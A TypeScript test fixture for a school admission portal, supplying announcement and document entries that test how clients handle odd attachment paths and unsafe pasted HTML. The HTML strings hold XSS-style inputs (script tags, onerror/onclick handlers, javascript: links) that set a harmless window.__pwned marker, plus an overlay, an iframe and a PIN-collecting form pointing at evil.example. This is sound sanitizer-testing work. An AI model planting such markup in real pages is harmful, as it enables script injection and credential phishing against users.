import type { PathWord } from './seed';

// Path information beyond the plain seed: the cases that clients must get right. Addresses are
// relative to the /ppdb/ base; `files` null leaves the key out of the entry.

/** HTML as an editor might paste it, with what a renderer must never run or keep. */
export const HOSTILE_HTML =
  '<p style="color:red;position:fixed;top:0;left:0;width:100%;height:100%">Perhatikan <b>jadwal</b> dan ' +
  '<strong>lampiran</strong> berikut.</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="files/lampiran/tidak-ada.png" onerror="window.__pwned = \'onerror\'" alt="gambar rusak">' +
  '<ul><li onclick="window.__pwned = \'onclick\'">Datang tepat waktu</li><li>Bawa dokumen asli</li></ul>' +
  '<p><a href="javascript:window.__pwned = \'link\'">Klik di sini</a> atau baca ' +
  '<a href="https://ppdb.sirvana.example/juknis" style="font-size:40px">juknis daring</a>.</p>' +
  '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="pin"></form>';

export interface ExtraInfo {
  kategori_pengumuman: string;
  judul: string;
  informasi: string;
  files: string[] | null;
}

export interface ExtraDocument {
  judul_dokumen: string;
  informasi_dokumen: string;
  files: string[] | null;
}

/** Attachments served by this server, by address: a PDF's title, or a picture. */
export const LAMPIRAN_PDF: Record<string, string> = {
  'files/lampiran/2024/jadwal/jadwal-ppdb-smp.pdf': 'Jadwal PPDB SMP 2024',
  'files/lampiran/2024/panduan/': 'Panduan Pendaftaran Daring',
  'files/lampiran/Formulir Pendaftaran Ulang.pdf': 'Formulir Pendaftaran Ulang',
  'files/lampiran/dasar-hukum-lama.pdf': 'Dasar Hukum Lama',
};
export const LAMPIRAN_PNG: string[] = ['files/lampiran/2024/peta/denah zona sekolah.png'];

export function extraInformasi(path: PathWord): ExtraInfo[] {
  return [
    {
      kategori_pengumuman: 'Peserta Didik',
      judul: `Jadwal dan Lampiran Jalur ${path}`,
      informasi: HOSTILE_HTML,
      files: [
        'files/lampiran/2024/jadwal/jadwal-ppdb-smp.pdf',
        'files/lampiran/2024/peta/denah%20zona%20sekolah.png',
        'files/lampiran/2024/panduan/',
      ],
    },
    {
      kategori_pengumuman: 'Peserta Didik',
      judul: 'Pengumuman Tanpa Lampiran',
      informasi: '<p>Informasi lebih lanjut disampaikan melalui sekolah tujuan.</p>',
      files: [],
    },
    {
      // Written in lower case by the editor: neither sheet lists it.
      kategori_pengumuman: 'dasar hukum',
      judul: 'Dasar Hukum Lama (tidak berlaku)',
      informasi: '<p>Peraturan yang telah dicabut.</p>',
      files: ['files/lampiran/dasar-hukum-lama.pdf'],
    },
  ];
}

export function extraDokumen(): ExtraDocument[] {
  return [
    {
      judul_dokumen: 'Formulir Pendaftaran Ulang',
      informasi_dokumen:
        '<p>Diisi setelah dinyatakan diterima. <a href="javascript:alert(1)">Unduh</a></p><script>window.__pwned = "dokumen"</script>',
      files: ['files/lampiran/Formulir%20Pendaftaran%20Ulang.pdf'],
    },
    {
      judul_dokumen: 'Catatan Tanpa Berkas',
      informasi_dokumen: '<p>Tidak ada berkas untuk dokumen ini.</p>',
      files: null,
    },
  ];
}
